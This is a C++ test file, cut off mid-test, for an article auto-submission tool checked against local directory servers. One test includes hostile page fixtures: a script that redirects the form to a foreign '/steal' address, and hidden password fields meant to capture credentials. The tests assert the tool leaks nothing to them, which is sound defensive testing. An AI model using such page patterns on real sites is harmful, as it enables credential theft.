// One article submitted automatically to three loopback directories in the real browser: one
// behind a login form, one answering "already submitted", one redirecting to a foreign site.

#include "autofill/AutoSubmit.h"
#include "autofill/AutoSubmitChoices.h"
#include "autofill/FillTargetAdapter.h"
#include "autofill/FormFilling.h"
#include "autofill/window/frmAutoSubmit.h"
#include "platform/Db.h"
#include "platform/ErrorLog.h"
#include "platform/SecretStore.h"
#include "store/Class1.h"
#include "store/Connections.h"
#include "store/Passwords.h"
#include "store/Shared.h"
#include "submitter/frmSubmitter.h"
#include "tests/support/AnsweringSites.h"
#include "tests/support/ClosedPort.h"
#include "tests/support/DesktopKeyring.h"
#include "tests/support/HeldBackForms.h"
#include "tests/support/RulesBoxes.h"
#include "tests/support/ScriptedDirectory.h"
#include "tests/support/ScriptedMessages.h"
#include "tests/support/TestProgramFolder.h"
#include "tests/support/TestServer.h"

#include <QCheckBox>
#include <QDate>
#include <QHash>
#include <QMutex>

#include <chrono>
#include <map>
#include <memory>
#include <stdexcept>

#include <gtest/gtest.h>

namespace {

const char* const articleForm = R"(<html><body>
<form name="submitarticle" action="/post" method="post">
<input name="title"><input name="pwd"><input name="captcha" value="typed by hand">
<textarea name="body"></textarea>
<select name="category"><option></option><option>Arts</option><option>Health</option></select>
<input type="checkbox" name="AGREERULES" value="0">
<input type="submit" name="submit" value="Submit">
</form></body></html>)";

const char* const loginForm = R"(<html><body>
<form action="/login" method="post">
<input name="username"><input type="password" name="password">
<input type="submit" name="B7" value="Submit">
</form></body></html>)";

// The directory sites, each a loopback server of its own (so each its own origin), and the
// foreign site the third one redirects to. Every POST is recorded with its site's name.
class Directories {
public:
    struct Post {
        std::string site;
        std::string path;
        std::multimap<std::string, std::string> fields;
    };

    Directories()
    {
        for (const char* name : { "one", "two", "three", "foreign" })
            serve(name, m_sites[name]);
        for (auto& [name, server] : m_sites)
            server.start();
    }

    QString url(const char* site) { return m_sites[site].url(QStringLiteral("/submit")); }
    std::vector<Post> posts()
    {
        QMutexLocker lock(&m_mutex);
        return m_posts;
    }

private:
    void serve(const std::string& site, TestServer& server)
    {
        server.routes.Get("/submit", [this, site](const httplib::Request&, httplib::Response& response) {
            if (site == "three") {
                response.set_redirect(m_sites["foreign"].url(QStringLiteral("/submit")).toStdString());
                return;
            }
            const bool needsLogin = site == "one" && !m_loggedIn;
            response.set_content(needsLogin ? loginForm : articleForm, "text/html");
        });
        server.routes.Post(R"(/(\w+))", [this, site](const httplib::Request& request, httplib::Response& response) {
            {
                QMutexLocker lock(&m_mutex);
                m_posts.push_back({ site, request.path, { request.params.begin(), request.params.end() } });
            }
            if (request.path == "/login") {
                m_loggedIn = true;
                response.set_redirect("/submit", 303);
            } else if (site == "two") {
                response.set_content(
                    "<html><body><ul><li>Sorry, this article has already been submitted.</li></ul></body></html>",
                    "text/html");
            } else {
                response.set_content(
                    "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
            }
        });
    }

    std::map<std::string, TestServer> m_sites;
    QMutex m_mutex;
    std::vector<Post> m_posts;
    std::atomic<bool> m_loggedIn = false;
};

// The real submitter window, loaded offscreen: its double click opens each directory and its
// HTML_Click brings the browser back; the driver works it as the auto-submit dialog does.
class AutoSubmitBrowserTest : public testing::Test {
protected:
    ~AutoSubmitBrowserTest() override { Store::objShared() = Class1(); }

    void load()
    {
        window = std::make_unique<frmSubmitter>();
        window->Form_Load();
        window->formFilling().setPauseLimitMs(50);
    }

    Db::Result sql(const QString& statement, const QVariantList& parameters = {})
    {
        Db::Session session(Store::OpenLocalConnection());
        return session.run(statement, parameters);
    }

    void addDirectory(qint64 id, const QString& name, const QString& url, const QString& user, const QString& password)
    {
        sql(QStringLiteral("insert into tDirectory (intDirId, strArtDir, strDirURL, bitLogin) values (?, ?, ?, ?)"),
            { id, name, url, !user.isEmpty() });
        Store::DirectoryLogin login;
        login.intDirId = Store::DirectoryId(id);
        login.strUName = user;
        login.strPwd = password;
        Class1().Edit_DirInfo(login);
    }

    const ReportRow& row(const QString& name)
    {
        ReportList& list = window->directoryList();
        for (int position = 0; position < list.count(); ++position) {
            if (list.row(position).subItem(2).text == name)
                return list.row(position);
        }
        throw std::runtime_error("no such row");
    }

    TestProgramFolder folder { { QStringLiteral("Brenholt.mdb"), QStringLiteral("start.html"),
        QStringLiteral("images") } };
    Directories directories;
    std::unique_ptr<frmSubmitter> window;
};

TEST_F(AutoSubmitBrowserTest, SubmitsOneArticleToThreeDirectories)
{
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    addDirectory(1, QStringLiteral("One"), directories.url("one"), QStringLiteral("ann"), QStringLiteral("s3cret"));
    addDirectory(2, QStringLiteral("Two"), directories.url("two"), {}, {});
    addDirectory(3, QStringLiteral("Three"), directories.url("three"), {}, {});
    load();

    Autofill::AutoSubmitToDirectories(window->fillTarget(),
        { { Store::DirectoryId(1), QStringLiteral("One") }, { Store::DirectoryId(2), QStringLiteral("Two") },
            { Store::DirectoryId(3), QStringLiteral("Three") } },
        {}, 60000);

    std::map<std::string, std::vector<Directories::Post>> byHost;
    for (const Directories::Post& post : directories.posts())
        byHost[post.site].push_back(post);
    ASSERT_EQ(byHost["one"].size(), 2u);
    const auto field = [](const Directories::Post& post, const char* name) {
        const auto found = post.fields.find(name);
        return found == post.fields.end() ? std::string("(none)") : found->second;
    };
    const Directories::Post& login = byHost["one"][0];
    EXPECT_EQ(login.path, "/login");
    EXPECT_EQ(field(login, "username"), "ann");
    EXPECT_EQ(field(login, "password"), "s3cret");
    const Directories::Post& submitted = byHost["one"][1];
    EXPECT_EQ(submitted.path, "/post");
    EXPECT_EQ(field(submitted, "title"), "Gardening");
    EXPECT_EQ(field(submitted, "body"), "Dig, then plant.");
    EXPECT_EQ(field(submitted, "category"), "Health");
    EXPECT_EQ(field(submitted, "AGREERULES"), "1");
    EXPECT_EQ(field(submitted, "pwd"), "") << "the password goes into password fields only";
    EXPECT_EQ(field(submitted, "captcha"), "typed by hand") << "a field with no key keeps its text";
    ASSERT_EQ(byHost["two"].size(), 1u);
    EXPECT_EQ(byHost["two"][0].path, "/post");
    EXPECT_EQ(byHost.count("three"), 0u);
    EXPECT_EQ(byHost.count("foreign"), 0u) << "the foreign host received nothing";

    const Db::Result history = sql(QStringLiteral("select * from tHistory order by intId"));
    ASSERT_EQ(history.rows.size(), 2);
    EXPECT_EQ(history.rows[0].text(QStringLiteral("strStatus")), QStringLiteral("Successfully Posted."));
    EXPECT_TRUE(history.rows[0].text(QStringLiteral("strDirectory")).startsWith(directories.url("one").chopped(7)));
    EXPECT_EQ(history.rows[1].text(QStringLiteral("strStatus")),
        QStringLiteral("Unsuccessful - Article has already been submitted"));
    EXPECT_TRUE(history.rows[1].text(QStringLiteral("strDirectory")).startsWith(directories.url("two").chopped(7)));

    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    const Db::Result dates = sql(QStringLiteral("select intDirId, dtLastSubmitted from tReference"));
    ASSERT_EQ(dates.rows.size(), 1);
    EXPECT_EQ(dates.rows[0].integer(QStringLiteral("intDirId")), 1);
    EXPECT_EQ(dates.rows[0].text(QStringLiteral("dtLastSubmitted")), today);
    EXPECT_EQ(row(QStringLiteral("One")).subItem(6).text, today);
    EXPECT_EQ(row(QStringLiteral("Two")).subItem(6).text, QStringLiteral("-"));
    // The under-way marks gave way to the results: "already submitted" is no success.
    EXPECT_EQ(row(QStringLiteral("One")).subItem(12).reportIcon, QStringLiteral("AutoChecked"));
    for (const char* name : { "Two", "Three" })
        EXPECT_EQ(row(QString::fromLatin1(name)).subItem(12).reportIcon, QString()) << name;
    EXPECT_FALSE(window->boolAuto);
}

// A run from the auto-submit dialog's Done: two directories take the article, one of them saying
// so in a table cell, the others do not, each for its own reason, which names what the site said.
// The run ends with the summary, and every row shows its result.
TEST_F(AutoSubmitBrowserTest, TheRunEndsWithItsSummaryAndEachRowShowsItsResult)
{
    TestServer accepts;
    accepts.serveDirectory(articleForm, "<html><body><ul><li>Your article has been submitted</li></ul></body></html>");
    TestServer noForm;
    noForm.serveDirectory("<html><body><p>Closed for submissions.</p></body></html>", "");
    TestServer noSuccess;
    noSuccess.serveDirectory(articleForm, "<html><body><p>Received.</p></body></html>");
    const ClosedPort unreachable;
    const AnsweringSites answering(articleForm);
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    addDirectory(1, QStringLiteral("Accepts"), accepts.url(QStringLiteral("/submit")), {}, {});
    addDirectory(2, QStringLiteral("Unreachable"), unreachable.url(QStringLiteral("/submit")), {}, {});
    addDirectory(3, QStringLiteral("No form"), noForm.url(QStringLiteral("/submit")), {}, {});
    addDirectory(4, QStringLiteral("No success"), noSuccess.url(QStringLiteral("/submit")), {}, {});
    qint64 id = 5;
    for (const auto& [name, url] : answering.directories())
        addDirectory(id++, name, url, {}, {});
    sql(QStringLiteral("update tDirectory set bitAutoSubmit = 1"));
    load();
    ScriptedMessages messages;

    QHash<QString, QStringList> marks; // every icon each row showed, in order
    QObject::connect(&window->directoryList(), &ReportList::rowsChanged, [&](int first, int last) {
        for (int position = first; position <= last; ++position) {
            const ReportRow& changed = window->directoryList().row(position);
            QStringList& shown = marks[changed.subItem(2).text];
            if (shown.isEmpty() || shown.last() != changed.subItem(12).reportIcon)
                shown.append(changed.subItem(12).reportIcon);
        }
    });
    frmAutoSubmit dialog(window->Label1, [&](const QList<Store::IdName>& chosen, const std::function<void()>& unload) {
        return Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, unload, 60000);
    });
    ASSERT_EQ(dialog.CheckBox0.size(), 10);
    for (QCheckBox* box : dialog.CheckBox0)
        box->setChecked(true);
    dialog.imgDone_Click();

    ASSERT_EQ(messages.shown.size(), 1) << messages.shown.join(QLatin1Char('\n')).toStdString();
    const QStringList summary = messages.shown[0].split(QLatin1Char('\n'));
    ASSERT_EQ(summary.size(), 10) << messages.shown[0].toStdString();
    EXPECT_EQ(summary[0], QStringLiteral("The article was submitted to 2 of 10 directories."));
    for (const char* line : { "Not submitted to \"Unreachable\": its page could not be reached.",
             "Not submitted to \"No form\": its page had no form to fill.",
             "Not submitted to \"No success\": no page showed that the article was accepted.",
             "Not submitted to \"Before\": its site answered \"Sorry, this article has already been submitted\".",
             "Not submitted to \"Gone\": its page came with the HTTP error 404 Not Found (its address may no longer "
             "work: select it and press Report Broken Link).",
             "Not submitted to \"Server error\": its site answered the form with the HTTP error 500 Internal Server "
             "Error.",
             "Not submitted to \"Answer gone\": its site answered the form with the HTTP error 404 Not Found.",
             "Not submitted to \"Gone bare\": its page came with the HTTP error 404 Not Found (its address may no "
             "longer work: select it and press Report Broken Link)." })
        EXPECT_TRUE(summary.contains(QString::fromUtf8(line))) << line << "\n" << messages.shown[0].toStdString();

    const std::pair<const char*, const char*> results[] = {
        { "Accepts", "AutoChecked" },
        { "Unreachable", "" },
        { "No form", "" },
        { "No success", "" },
        { "For review", "AutoChecked" },
        { "Before", "" },
        { "Gone", "" },
        { "Server error", "" },
        { "Answer gone", "" },
        { "Gone bare", "" },
    };
    for (const auto& [name, result] : results) {
        SCOPED_TRACE(name);
        const QString directory = QString::fromLatin1(name);
        EXPECT_EQ(row(directory).subItem(12).reportIcon, QString::fromLatin1(result));
        EXPECT_TRUE(marks[directory].contains(QStringLiteral("AutoCheckedRed")))
            << "marked under way first: " << marks[directory].join(QLatin1Char(' ')).toStdString();
    }
    // A success in a table cell is recorded as any other: its history entry and its date.
    QStringList statuses;
    for (const Db::Row& entry : sql(QStringLiteral("select strStatus from tHistory")).rows)
        statuses.append(entry.text(QStringLiteral("strStatus")));
    EXPECT_EQ(statuses.count(QStringLiteral("Successfully Posted.")), 2);
    EXPECT_EQ(statuses.count(QStringLiteral("Unsuccessful - Article has already been submitted")), 1);
    EXPECT_EQ(
        row(QStringLiteral("For review")).subItem(6).text, QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd")));
}

// Directory pages that work against the program: each gets only what a user could see and
// meant to send, and only the answer to a form the program sent counts as a submission.
TEST_F(AutoSubmitBrowserTest, HostilePagesGetNothingTheyShouldNotAndCountOnlyAnAnswer)
{
    struct Post {
        std::string site;
        std::string path;
        std::multimap<std::string, std::string> fields;
    };
    QMutex mutex;
    std::vector<Post> posts;
    std::map<std::string, TestServer> sites;
    const auto serve = [&](const std::string& site, const std::string& page, const std::string& answer) {
        TestServer& server = sites[site];
        server.routes.Get("/submit",
            [page](const httplib::Request&, httplib::Response& response) { response.set_content(page, "text/html"); });
        server.routes.Get("/thanks", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(
                "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
        });
        server.routes.Post(
            R"(/(\w+))", [&, site, answer](const httplib::Request& request, httplib::Response& response) {
                {
                    QMutexLocker lock(&mutex);
                    posts.push_back({ site, request.path, { request.params.begin(), request.params.end() } });
                }
                if (request.path == "/login")
                    response.set_redirect("/form", 303);
                else
                    response.set_content(answer, "text/html");
            });
        server.routes.Get("/form", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(articleForm, "text/html");
        });
        server.start();
    };
    const std::string accepted = "<html><body><ul><li>Your article has been submitted</li></ul></body></html>";
    serve("foreign", "", accepted);
    const std::string foreign = sites["foreign"].url(QStringLiteral("/steal")).toStdString();
    // Fills nothing it can send, and takes itself to a page of thanks.
    serve("thanks", R"(<html><body><form action="/post"><input name="title"></form>
<script>setTimeout(function () { location.href = '/thanks'; }, 0);</script></body></html>)",
        accepted);
    // Shows a success phrase on the form itself; its answer shows none.
    serve(
        "phrase", std::string(articleForm) + "<ul><li>Article added</li></ul>", "<html><body>Received.</body></html>");
    // Sends elsewhere once the program has ticked its box, after the page was read.
    serve("switch",
        std::string(articleForm) + R"(<script>
var form = document.forms[0];
new MutationObserver(function () { form.action = ')"
            + foreign + R"('; }).observe(form.AGREERULES, { attributes: true });
</script>)",
        accepted);
    // A login form whose other password fields no user could see.
    serve("hidden", R"html(<html><body><form action="/login" method="post">
<input name="username"><input type="password" name="password">
<input type="password" name="pwd" style="opacity:0">
<input type="password" name="passwd" style="position:absolute;left:-9999px">
<input type="password" name="pswd" style="width:1px;height:1px;border:0;padding:0">
<span style="position:absolute;clip:rect(0,0,0,0)"><input type="password" name="pass"></span>
<input type="submit" name="B7" value="Submit">
</form></body></html>)html",
        accepted);
    // Fields named like properties of the form.
    serve("names", R"(<html><body><form name="submitarticle" action="/post" method="post">
<input name="title"><input name="tagName"><input name="action"><input name="attributes"><input name="getAttribute">
<textarea name="body"></textarea><input type="submit" name="submit" value="Submit">
</form></body></html>)",
        accepted);

    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    const char* const names[] = { "thanks", "phrase", "switch", "hidden", "names" };
    qint64 id = 0;
    for (const char* name : names) {
        const bool login = std::string(name) == "hidden";
        addDirectory(++id, QString::fromLatin1(name), sites[name].url(QStringLiteral("/submit")),
            login ? QStringLiteral("ann") : QString(), login ? QStringLiteral("s3cret") : QString());
    }
    load();

    QList<Store::IdName> all;
    for (const char* name : names)
        all.append({ Store::DirectoryId(all.size() + 1), QString::fromLatin1(name) });
    Autofill::AutoSubmitToDirectories(window->fillTarget(), all, {}, 60000);

    std::map<std::string, std::vector<Post>> bySite;
    for (const Post& post : posts)
        bySite[post.site].push_back(post);
    EXPECT_EQ(bySite.count("foreign"), 0u) << "the other site received nothing";
    EXPECT_EQ(bySite.count("thanks"), 0u);
    // The success it shows before its form is sent is no answer: the form goes, once, and its answer
    // shows none.
    EXPECT_EQ(bySite["phrase"].size(), 1u);
    EXPECT_EQ(bySite.count("switch"), 0u) << "the switched form was not sent";
    ASSERT_EQ(bySite["hidden"].size(), 2u);
    std::vector<std::string> passwords;
    for (const char* field : { "password", "pwd", "passwd", "pswd", "pass" }) {
        const auto found = bySite["hidden"][0].fields.find(field);
        passwords.push_back(found == bySite["hidden"][0].fields.end() ? "(none)" : found->second);
    }
    EXPECT_EQ(passwords, (std::vector<std::string> { "s3cret", "", "", "", "" }));
    ASSERT_EQ(bySite["names"].size(), 1u);
    const auto title = bySite["names"][0].fields.find("title");
    ASSERT_NE(title, bySite["names"][0].fields.end());
    EXPECT_EQ(title->second, "Gardening") << "the page was read and filled";

    const std::pair<const char*, const char*> results[] = {
        { "thanks", "" },
        { "phrase", "" },
        { "switch", "" },
        { "hidden", "AutoChecked" },
        { "names", "AutoChecked" },
    };
    for (const auto& [name, icon] : results)
        EXPECT_EQ(row(QString::fromLatin1(name)).subItem(12).reportIcon, QString::fromLatin1(icon)) << name;
    const Db::Result history = sql(QStringLiteral("select strDirectory from tHistory"));
    EXPECT_EQ(history.rows.size(), 2);
}

// Two directories of one name on two sites: the favourites tick only the favourite one, and a
// run with both ticked submits to each site once, each row showing its own result.
TEST_F(AutoSubmitBrowserTest, DirectoriesOfOneNameEachGetTheArticleOnce)
{
    std::map<int, std::unique_ptr<TestServer>> sites;
    std::map<int, int> posts; // by directory id
    QMutex mutex;
    for (const int id : { 10, 11 }) {
        auto& site = sites[id] = std::make_unique<TestServer>();
        site->routes.Get("/submit", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(articleForm, "text/html");
        });
        site->routes.Post("/post", [&, id](const httplib::Request&, httplib::Response& response) {
            QMutexLocker lock(&mutex);
            ++posts[id];
            response.set_content(
                "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
        });
        site->start();
        addDirectory(id, QStringLiteral("Same Name"), site->url(QStringLiteral("/submit")), {}, {});
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    sql(QStringLiteral("insert into tDirCategory values (100, 10, 'Arts'), (110, 11, 'Health')"));
    sql(QStringLiteral("update tDirectory set bitAutoSubmit = 1, bitFav = (intDirId = 11)"));
    load();
    ScriptedMessages messages;
    frmAutoSubmit dialog(window->Label1, [&](const QList<Store::IdName>& chosen, const std::function<void()>& unload) {
        return Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, unload, 60000);
    });
    ASSERT_EQ(dialog.CheckBox0.size(), 2);

    dialog.imgFav_Click();
    EXPECT_FALSE(dialog.CheckBox0[0]->isChecked()) << "10 is no favourite";
    EXPECT_TRUE(dialog.CheckBox0[1]->isChecked()) << "11 is";
    dialog.CheckBox0[0]->setChecked(true);
    dialog.imgDone_Click();

    EXPECT_EQ(posts, (std::map<int, int> { { 10, 1 }, { 11, 1 } }));
    ASSERT_EQ(messages.shown.size(), 1);
    EXPECT_EQ(messages.shown[0], QStringLiteral("The article was submitted to 2 of 2 directories."));
    // Each directory's category is the one chosen on its own row.
    EXPECT_EQ(Autofill::autoSubmitChoices().categories,
        (QList<Store::CategoryChoice> { { Store::DirectoryId(10), QStringLiteral("Arts") },
            { Store::DirectoryId(11), QStringLiteral("Health") } }));
    const Db::Result dates = sql(QStringLiteral("select intDirId from tReference order by intDirId"));
    ASSERT_EQ(dates.rows.size(), 2);
    EXPECT_EQ(dates.rows[0].integer(QStringLiteral("intDirId")), 10);
    EXPECT_EQ(dates.rows[1].integer(QStringLiteral("intDirId")), 11);
    for (const ReportRow& shown : window->directoryList().rows())
        EXPECT_EQ(shown.subItem(12).reportIcon, QStringLiteral("AutoChecked")) << shown.key.toStdString();
}

// Directories opened one after the other at one address, with the browser still there when the
// next one opens: the one before had no form, or its answer came to that address. Each
// directory's page is read and judged as its own, also with another query or fragment, or when
// one of the addresses redirects to the other. An answer is the directory's whose form was
// sent: the page of the one before held its form back for good, posting to a tracker of its site
// at the click and asking its site meanwhile, and the next one's page sent its form only after the
// wait for a held-back form had begun.
TEST_F(AutoSubmitBrowserTest, DirectoriesAtOneAddressAreEachOpenedAndJudgedOnTheirOwn)
{
    const QString noForm = QStringLiteral("its page had no form to fill");
    const QString heldBack = QStringLiteral("its page's script held the form back and had not sent it within 5 "
                                            "seconds; check the site before sending it again");
    const struct {
        const char* name;
        std::vector<std::pair<const char*, QString>> directories; // address on the row's site, failure
    } rows[] = {
        { "twice without a form", { { "/closed", noForm }, { "/closed", noForm } } },
        { "three times without a form", { { "/closed", noForm }, { "/closed", noForm }, { "/closed", noForm } } },
        { "after an answer at the address", { { "/form", {} }, { "/form", {} } } },
        { "with another query", { { "/closed?page=1", noForm }, { "/closed?page=2", noForm } } },
        { "with another fragment", { { "/closed#top", noForm }, { "/closed#form", noForm } } },
        { "twice with one fragment", { { "/closed#form", noForm }, { "/closed#form", noForm } } },
        { "the second redirected to the first's", { { "/closed", noForm }, { "/moved", noForm } } },
        { "the first redirected to the second's", { { "/moved", noForm }, { "/closed", noForm } } },
        { "a form held back for good, then one sent late", { { "/late?never", heldBack }, { "/late", {} } } },
    };
    std::vector<std::unique_ptr<TestServer>> sites;
    std::vector<std::atomic<int>> posts(std::size(rows));
    QList<Store::IdName> chosen;
    for (const auto& row : rows) {
        auto& site = sites.emplace_back(std::make_unique<TestServer>());
        site->routes.Get("/closed", [](const httplib::Request&, httplib::Response& response) {
            response.set_content("<html><body><p>Closed for submissions.</p></body></html>", "text/html");
        });
        site->routes.Get(
            "/moved", [](const httplib::Request&, httplib::Response& response) { response.set_redirect("/closed"); });
        // A form that is answered at its own address.
        site->routes.Get("/form", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(
                R"(<html><body><form action="/form" method="post"><input name="title">)"
                R"(<textarea name="body"></textarea><input type="submit" name="submit" value="Submit">)"
                R"(</form></body></html>)",
                "text/html");
        });
        // A form whose page sends it itself 5.5 s after the click, or (?never) never, posting to a
        // tracker of its site at the click and asking its site for news meanwhile.
        site->routes.Get("/late", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(
                R"(<html><body><form action="/late" method="post"><input name="title">)"
                R"(<textarea name="body"></textarea><input type="submit" name="submit" value="Submit"></form>)"
                    + heldBackBy(
                        "if (location.search === '?never') { fetch('/track', { method: 'POST', body: 'click' });"
                        " setInterval(function () { fetch('/closed'); }, 200); }"
                        " else setTimeout(function () { HTMLFormElement.prototype.submit.call(form); }, 5500);")
                    + "</body></html>",
                "text/html");
        });
        site->routes.Post(
            R"(/(form|late))", [&posts, at = sites.size() - 1](const httplib::Request&, httplib::Response& response) {
                ++posts[at];
                response.set_content(
                    "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
            });
        site->start();
        for (const auto& [address, failure] : row.directories) {
            chosen.append({ Store::DirectoryId(chosen.size() + 1),
                QStringLiteral("%1 %2").arg(QString::fromLatin1(row.name)).arg(chosen.size() + 1) });
            addDirectory(chosen.last().id.value(), chosen.last().name, site->url(QString::fromLatin1(address)), {}, {});
        }
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    load();

    const QList<Autofill::AutoSubmitResult> results
        = Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);

    ASSERT_EQ(results.size(), chosen.size());
    qsizetype at = 0;
    for (std::size_t i = 0; i < std::size(rows); ++i) {
        SCOPED_TRACE(rows[i].name);
        int accepted = 0; // each directory that took the article got it once
        for (const auto& [address, failure] : rows[i].directories) {
            EXPECT_EQ(results[at++].failure.toStdString(), failure.toStdString()) << address;
            accepted += failure.isEmpty();
        }
        EXPECT_EQ(posts[i], accepted);
    }
}

// Pages that send their form by script, or show the form again in their answer: each
// directory receives the article once, and only a page that says so counts as accepted.
TEST_F(AutoSubmitBrowserTest, EachDirectoryGetsTheArticleOnceWhateverItsPageDoesAfterTheClick)
{
    const QList<ScriptedSending> sendings = scriptedSendings();
    std::vector<std::unique_ptr<ScriptedDirectory>> sites;
    QList<Store::IdName> chosen;
    for (const ScriptedSending& sending : sendings) {
        sites.push_back(std::make_unique<ScriptedDirectory>(sending));
        chosen.append({ Store::DirectoryId(qint64(sites.size())), QString::fromLatin1(sending.name) });
        addDirectory(chosen.last().id.value(), chosen.last().name, sites.back()->url(), {}, {});
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    load();

    const QList<Autofill::AutoSubmitResult> results
        = Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);

    ASSERT_EQ(results.size(), sendings.size());
    for (qsizetype i = 0; i < sendings.size(); ++i) {
        SCOPED_TRACE(sendings[i].name);
        EXPECT_EQ(sites[i]->posts(), 1);
        EXPECT_EQ(results[i].failure.isEmpty(), sendings[i].accepted) << results[i].failure.toStdString();
    }
}

// A site that refuses the login: its login page comes back, or it says the login failed. The
// login is posted once, the directory ends with its login refused, and the summary says to
// check the login.
TEST_F(AutoSubmitBrowserTest, ALoginTheSiteRefusesIsPostedOnceAndTheSummarySaysToCheckIt)
{
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    const char* const failed = "<html><body><table><tr><td>Sorry, your login attempt failed.</td></tr></table>"
                               "<a href=\"/submit\">Try again</a></body></html>";
    struct Case {
        const char* name;
        const char* answer; // to a login; none: the login page again
    };
    const Case cases[] = { { "the login page again", nullptr }, { "a failure text", failed } };
    qint64 id = 10;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        std::atomic<int> logins = 0;
        TestServer site;
        site.routes.Get("/submit",
            [](const httplib::Request&, httplib::Response& response) { response.set_content(loginForm, "text/html"); });
        site.routes.Post("/login", [&](const httplib::Request&, httplib::Response& response) {
            ++logins;
            if (c.answer)
                response.set_content(c.answer, "text/html");
            else
                response.set_redirect("/submit", 303);
        });
        site.start();
        sql(QStringLiteral("update tDirectory set bitAutoSubmit = 0"));
        addDirectory(++id, QStringLiteral("Refusing"), site.url(QStringLiteral("/submit")), QStringLiteral("ann"),
            QStringLiteral("wrong"));
        sql(QStringLiteral("update tDirectory set bitAutoSubmit = 1 where intDirId = ?"), { id });
        load();
        ScriptedMessages messages;
        frmAutoSubmit dialog(
            window->Label1, [&](const QList<Store::IdName>& chosen, const std::function<void()>& unload) {
                return Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, unload, 20000);
            });
        ASSERT_EQ(dialog.CheckBox0.size(), 1);
        dialog.CheckBox0[0]->setChecked(true);
        dialog.imgDone_Click();

        EXPECT_EQ(logins, 1);
        ASSERT_EQ(messages.shown.size(), 1) << messages.shown.join(QLatin1Char('\n')).toStdString();
        EXPECT_TRUE(messages.shown[0].contains(QStringLiteral("Not submitted to \"Refusing\": its login was refused "
                                                              "(check the user name and password kept for it).")))
            << messages.shown[0].toStdString();
    }
}

// Shapes a stricter rule must still pass: a login form beside the article form, both sending
// to one address, and gone once the login went through or still there; a plain password field;
// a rules box styled away behind its label; a title below the fold. The login is posted, then
// the article, and nothing of it is an error.
TEST_F(AutoSubmitBrowserTest, OrdinaryShapesGetTheLoginAndThenTheArticle)
{
    const std::string article = R"(<form name="submitarticle" action="/post" method="post">
<div style="height:3000px">Read the rules first.</div><input name="title"><textarea name="body"></textarea>
<label><input type="checkbox" name="AGREERULES" value="0" style="position:absolute;opacity:0">
<span style="display:inline-block;width:12px;height:12px;border:1px solid #333"></span> I accept the rules</label>
<input type="submit" name="submit" value="Submit"></form>)";
    const std::string login = R"(<form action="/post" method="post">
<input name="username"><input type="password" name="password"><input type="submit" name="B7" value="Submit"></form>)";
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    struct Case {
        const char* name;
        bool keepsLoginForm; // after the login went through
    };
    const Case cases[] = { { "the login form goes", false }, { "the login form stays beside the article", true } };
    qint64 id = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        std::atomic<bool> loggedIn = false;
        QMutex mutex;
        std::vector<std::multimap<std::string, std::string>> posts;
        TestServer site;
        site.routes.Get("/submit", [&](const httplib::Request&, httplib::Response& response) {
            const bool loginShown = !loggedIn || c.keepsLoginForm;
            response.set_content(
                "<html><body>" + (loginShown ? login + article : article) + "</body></html>", "text/html");
        });
        site.routes.Post("/post", [&](const httplib::Request& request, httplib::Response& response) {
            {
                QMutexLocker lock(&mutex);
                posts.emplace_back(request.params.begin(), request.params.end());
            }
            if (request.has_param("username")) {
                loggedIn = request.get_param_value("password") == "s3cret";
                response.set_redirect("/submit", 303);
            } else {
                response.set_content(
                    "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
            }
        });
        site.start();
        addDirectory(++id, QStringLiteral("Shapes"), site.url(QStringLiteral("/submit")), QStringLiteral("ann"),
            QStringLiteral("s3cret"));
        load();

        const QList<Autofill::AutoSubmitResult> results = Autofill::AutoSubmitToDirectories(
            window->fillTarget(), { { Store::DirectoryId(id), QStringLiteral("Shapes") } }, {}, 30000);

        const auto field = [](const std::multimap<std::string, std::string>& post, const char* name) {
            const auto found = post.find(name);
            return found == post.end() ? std::string("(none)") : found->second;
        };
        ASSERT_EQ(results.size(), 1);
        ASSERT_EQ(posts.size(), 2u) << results[0].failure.toStdString();
        EXPECT_EQ(field(posts[0], "username"), "ann");
